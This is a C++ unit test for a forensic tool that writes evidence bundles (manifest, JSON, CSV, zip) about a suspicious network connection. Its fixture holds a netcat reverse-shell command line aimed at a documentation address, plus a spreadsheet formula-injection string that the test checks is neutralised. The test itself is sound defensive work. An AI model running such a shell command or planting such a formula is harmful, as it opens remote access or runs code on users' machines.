// The bundle as its reader checks it: sha256sum -c on the manifest, Python
// reading the JSON, the CSV and the zip.

#include <gtest/gtest.h>
#include <sys/resource.h>
#include <unistd.h>

#include <csignal>
#include <filesystem>

#include "core/UtcTime.h"
#include "evidence/EvidenceBundle.h"
#include "platform/Digest.h"
#include "support/InChild.h"
#include "support/StatusAssertions.h"
#include "support/TempDir.h"
#include "support/XServer.h"

namespace kv::evidence {
namespace {

namespace fs = std::filesystem;

// Every expected name below is derived from this instant: the bundle folder and the zip's top
// folder both end in its compact UTC stamp.
constexpr int64_t kAt = 1'797'176'542;  // 2026-12-13T15:42:22Z

EvidenceInput Input() {
  EvidenceInput input;
  input.at = kAt;
  // Two trace rows given without line ends; trace.log must hold each one followed by CRLF, the
  // last included.
  input.traceRows = {"1  1 ms  192.0.2.1  gateway", "2  *  Timeout"};
  core::ConnectionFacts& c = input.connection;
  c.name = "nc.exe";
  c.path = "/tmp/.x/nc.exe";
  c.sha256 = std::string(64, 'b');
  c.startTime = "2026-12-13T15:40:00Z";
  c.user = "mallory";
  // The last argument carries a newline and a terminal escape sequence; connection.json must give
  // them back exactly, as the Python check on command_line shows.
  c.commandLine = {"nc.exe", "-e", "/bin/sh 198.51.100.66 4444\n\x1b[31m"};
  c.pid = 4321;
  c.remoteAddress = "198.51.100.66";
  c.remotePort = 4444;
  core::JournalRow row;
  row.firstSeen = core::UtcText(kAt - 120);
  row.lastSeen = core::UtcText(kAt);
  // A program name that starts with '=' must come out of journal.csv prefixed with a single quote,
  // so a spreadsheet does not take it as a formula.
  row.record.program = "=cmd|'/c calc'!A1";
  row.record.remoteAddress = "198.51.100.66";
  row.record.remotePort = 4444;
  row.connections = 3;
  // The same row twice must give two CSV rows, not one.
  input.journalRows = {row, row};
  input.captureText = "  TCP    10.0.0.2:50123    198.51.100.66:4444    ESTABLISHED    4321\r\n";
  // Host facts are read from the machine running the test, so host.json is checked only for shape
  // and types, never for values.
  input.host = platform::ReadHostFacts(kAt);
  return input;
}

// Stderr is merged into the returned output so a failing command's message shows in the assertion
// text; the exit status comes back through status.
std::string Shell(const std::string& command, int* status) {
  return test::RunCommand(command + " 2>&1", status);
}

// `command -v` exits 0 only when the tool is found, so the test can skip instead of fail where it
// is missing.
bool Have(const char* tool) {
  int status = -1;
  Shell(std::string("command -v ") + tool + " >/dev/null", &status);
  return status == 0;
}

TEST(EvidenceBundle, IsVerifiedBySha256sumAndReadByPython) {
  if (!Have("sha256sum") || !Have("python3")) GTEST_SKIP() << "needs sha256sum and python3";
  test::TempDir dir("kv evidence");
  EvidenceBundle bundle;
  ASSERT_TRUE(test::Succeeded(WriteEvidenceBundle(dir.path(), Input(), &bundle)));
  EXPECT_EQ(bundle.folder, dir.path() + "/kelvaro-evidence-20261213T154222Z");
  for (const std::string& name : EvidenceFileNames()) {
    // Masking with perms::all drops any non-permission bits, so each file must be exactly owner
    // read and write.
    EXPECT_EQ(fs::status(bundle.folder + "/" + name).permissions() & fs::perms::all,
              fs::perms::owner_read | fs::perms::owner_write)
        << name;
  }
  // manifestSha256 is the digest of the manifest file's bytes as written.
  EXPECT_EQ(bundle.manifestSha256,
            platform::Sha256Hex(test::ReadWholeFile(bundle.folder + "/MANIFEST.sha256")));
  EXPECT_EQ(test::ReadWholeFile(bundle.folder + "/trace.log"),
            "1  1 ms  192.0.2.1  gateway\r\n2  *  Timeout\r\n");

  int status = -1;
  // The folder is single-quoted so a path with spaces stays one shell word.
  const std::string checked =
      Shell("cd '" + bundle.folder + "' && sha256sum -c MANIFEST.sha256", &status);
  EXPECT_EQ(status, 0) << checked;
  // sha256sum -c prints "name: OK" for each file it verifies; these five data files must all
  // appear.
  for (const char* name :
       {"trace.log", "connection.json", "journal.csv", "capture.txt", "host.json"}) {
    EXPECT_NE(checked.find(std::string(name) + ": OK"), std::string::npos) << checked;
  }

  // The script sits in shell single quotes, so its strings use double quotes and \x27 for a single
  // quote; the C++ "\\n" reaches Python as the escape \n.
  const std::string read = Shell(
      "cd '" + bundle.folder +
          "' && python3 -c '\n"
          "import csv, json\n"
          "c = json.load(open(\"connection.json\"))\n"
          "assert c[\"command_line\"] == [\"nc.exe\", \"-e\", \"/bin/sh 198.51.100.66 "
          "4444\\n\\x1b[31m\"], c\n"
          "assert c[\"start_time\"] == \"2026-12-13T15:40:00Z\", c\n"
          "assert c[\"pid\"] == 4321 and c[\"remote_port\"] == 4444 and c[\"user\"] == "
          "\"mallory\"\n"
          "h = json.load(open(\"host.json\"))\n"
          "assert len(h[\"program_sha256\"]) == 64 and h[\"host_name\"] and "
          "h[\"program_version\"]\n"
          "assert isinstance(h[\"utc_offset_seconds\"], int)\n"
          "rows = list(csv.DictReader(open(\"journal.csv\", newline=\"\")))\n"
          "assert len(rows) == 2 and rows[0][\"program\"] == \"\\x27=cmd|\\x27/c calc\\x27!A1\", "
          "rows\n"
          "assert rows[1][\"connections\"] == \"3\"\n"
          "print(\"read\")'",
      &status);
  EXPECT_EQ(status, 0) << read;
  // Exactly "read\n" means every assert passed and nothing else was printed.
  EXPECT_EQ(read, "read\n");

  // The zip beside it holds the same files under the folder's name.
  ASSERT_TRUE(test::Succeeded(bundle.zipStatus));
  EXPECT_EQ(bundle.zip, bundle.folder + ".zip");
  // testzip returns None only when every member's CRC matches; the sorted names are printed on one
  // line.
  const std::string listed = Shell(
      "python3 -c 'import sys, zipfile\n"
      "z = zipfile.ZipFile(sys.argv[1])\n"
      "assert z.testzip() is None\n"
      "print(\" \".join(sorted(z.namelist())))' '" +
          bundle.zip + "'",
      &status);
  EXPECT_EQ(status, 0) << listed;
  const std::string top = "kelvaro-evidence-20261213T154222Z/";
  EXPECT_EQ(listed, top + "MANIFEST.sha256 " + top + "capture.txt " + top + "connection.json " +
                        top + "host.json " + top + "journal.csv " + top + "trace.log\n");
}

TEST(EvidenceBundle, AStartOrCommandLineNotKnownSaysWhyInItsPlace) {
  core::ConnectionFacts facts;
  facts.name = "sleep";
  facts.startTimeProblem = "the capture did not give the process's start";
  facts.commandLineProblem = "the process has ended";
  const std::string json = core::ConnectionJson(facts);
  EXPECT_NE(
      json.find(R"("start_time":{"not_available":"the capture did not give the process's start"})"),
      std::string::npos)
      << json;
  EXPECT_NE(json.find(R"("command_line":{"not_available":"the process has ended"})"),
            std::string::npos)
      << json;
}

TEST(EvidenceBundle, ASecondBundleOfTheSameSecondGetsANameOfItsOwn) {
  test::TempDir dir("kv evidence");
  EvidenceBundle first, second;
  ASSERT_TRUE(test::Succeeded(WriteEvidenceBundle(dir.path(), Input(), &first)));
  ASSERT_TRUE(test::Succeeded(WriteEvidenceBundle(dir.path(), Input(), &second)));
  // A second bundle in the same second gets the first's name with "-2" appended.
  EXPECT_EQ(second.folder, first.folder + "-2");
  EXPECT_TRUE(fs::exists(second.folder + "/MANIFEST.sha256"));
}

TEST(EvidenceBundle, AFailedBundleLeavesNothingBehindAndIsNoSuccess) {
  test::TempDir dir("kv evidence");
  // A capture too large for the files the process may write: the bundle
  // fails after some of its files were written.
  EvidenceInput input = Input();
  input.captureText.assign(256 * 1024, 'x');
  const std::string parent = dir.path();
  // The file-size limit is set in a child so it cannot affect the test process; the child returns
  // an empty string on success or a reason.
  const std::string failure = test::InChild([&] {
    // With SIGXFSZ ignored, a write past the limit fails with an error instead of killing the
    // child, so WriteEvidenceBundle sees the failure.
    signal(SIGXFSZ, SIG_IGN);
    // 64 KiB allows some files but not the 256 KiB capture.
    const rlimit limit{64 * 1024, 64 * 1024};
    setrlimit(RLIMIT_FSIZE, &limit);
    EvidenceBundle bundle;
    const platform::Status written = WriteEvidenceBundle(parent, input, &bundle);
    if (written) return std::string("a bundle that could not be written was a success");
    if (!bundle.folder.empty() || !bundle.manifestSha256.empty())
      return std::string("a path was handed out");
    return std::string();
  });
  EXPECT_EQ(failure, "");
  // The failed bundle must remove whatever it had already written.
  EXPECT_TRUE(fs::is_empty(dir.path()))
      << "left behind: " << fs::directory_iterator(dir.path())->path();

  // A directory that is not there.
  EvidenceBundle bundle;
  // A missing parent directory is a failure, and no folder is reported.
  EXPECT_FALSE(WriteEvidenceBundle(dir.path() + "/missing", Input(), &bundle));
  EXPECT_TRUE(bundle.folder.empty());
}

}  // namespace
}  // namespace kv::evidence
